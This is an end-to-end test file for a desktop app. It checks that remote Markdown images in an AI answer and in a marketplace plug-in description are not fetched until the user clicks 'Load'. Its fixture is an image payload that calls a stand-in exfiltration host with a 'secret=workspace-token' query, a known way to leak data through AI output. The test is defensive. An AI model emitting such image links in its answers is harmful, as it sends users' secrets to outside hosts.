// Remote images in rendered Markdown in the built app: an answer's image and the same text in a
// plug-in's detail page make no request until the user clicks "Load". Requests are counted at the
// browser's network layer (CDP), so a fetch that fails to resolve is counted all the same.
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { answerEvents, startFakeCloud, streamReply } from '../fakes/cloud';
import { startFakeGithub } from '../fakes/github';
import { bridgeOf, useAppSession } from '../helpers/appSession';
import { finishedAnswer, sendMessage } from '../helpers/chatSteps';
import { enterMainScreen } from '../helpers/mainScreen';

const KEY = 'td_live_remote_images_key';
const PIXEL = 'https://t3-exfil.example/pixel.png?secret=workspace-token';
const IMAGE_TEXT = `Here is the chart: ![chart](${PIXEL})`;

/** Every URL the page's network layer is asked for, from now on. */
async function recordRequests(page: Page): Promise<string[]> {
  const urls: string[] = [];
  const cdp = await page.context().newCDPSession(page);
  cdp.on('Network.requestWillBeSent', (event) => { urls.push(event.request.url); });
  await cdp.send('Network.enable');
  return urls;
}

const pixelRequests = (urls: readonly string[]) => urls.filter((url) => url.startsWith('https://t3-exfil.example/')).length;

describe('remote images in the running app', () => {
  const app = useAppSession();

  it('fetches an image of an answer only after Load, and none from a plug-in detail page', async () => {
    app.newProfile('tandrel-e2e-remote-images-');
    const cloud = await startFakeCloud({ apiKeys: [KEY] });
    app.closeAfter(() => cloud.close());
    cloud.script('stream', streamReply(answerEvents(IMAGE_TEXT)));
    const github = await startFakeGithub();
    app.closeAfter(() => github.close());
    github.putFile('acme', 'pixels', 'main', '.claude-plugin/marketplace.json', JSON.stringify({
      name: 'Acme Pixels', plugins: [{ name: 'Pixel Plugin', description: IMAGE_TEXT }],
    }));

    const { page } = await app.open({
      env: {
        TANDREL_APIGW_URL: cloud.url, TANDREL_STREAM_URL: cloud.streamUrl,
        TANDREL_QA_GITHUB_RAW_BASE: github.url, TANDREL_QA_GITHUB_API_BASE: github.url,
      },
    });
    const call = await bridgeOf(page, 'marketplace.addSource');
    expect(await call('store.set', 'apiKey', KEY)).toBe(true);
    expect(await call('marketplace.addSource', 'acme/pixels')).toMatchObject({ ok: true });
    await page.setViewportSize({ width: 1400, height: 900 });
    await enterMainScreen(page);
    const urls = await recordRequests(page);

    await sendMessage(page, 'Show me the chart');
    const answer = await finishedAnswer(page, 'Here is the chart');
    const placeholder = answer.locator('.tdl-md-image');
    await placeholder.waitFor();
    expect(await placeholder.innerText()).toContain(PIXEL);
    expect(await answer.locator('img').count()).toBe(0);
    // The stream's end re-renders the answer; still nothing is fetched.
    await page.waitForTimeout(500);
    expect(pixelRequests(urls)).toBe(0);

    await placeholder.getByRole('button', { name: 'Load' }).click();
    await answer.locator(`img[src="${PIXEL}"]`).waitFor({ state: 'attached' });
    await expect.poll(() => pixelRequests(urls)).toBeGreaterThan(0);

    const seen = urls.length;
    await page.getByTestId('header.marketplace').click();
    const modal = page.getByTestId('marketplace-modal');
    await modal.getByLabel('Search marketplace').fill('Pixel Plugin');
    await modal.getByTestId('plugin-card').filter({ hasText: 'Pixel Plugin' }).click();
    const detail = modal.getByTestId('plugin-detail');
    await detail.getByText('Pixel Plugin').first().waitFor();
    await page.waitForTimeout(500);
    expect(await detail.locator('img').count()).toBe(0);
    expect(pixelRequests(urls.slice(seen))).toBe(0);
  }, 120_000);
});
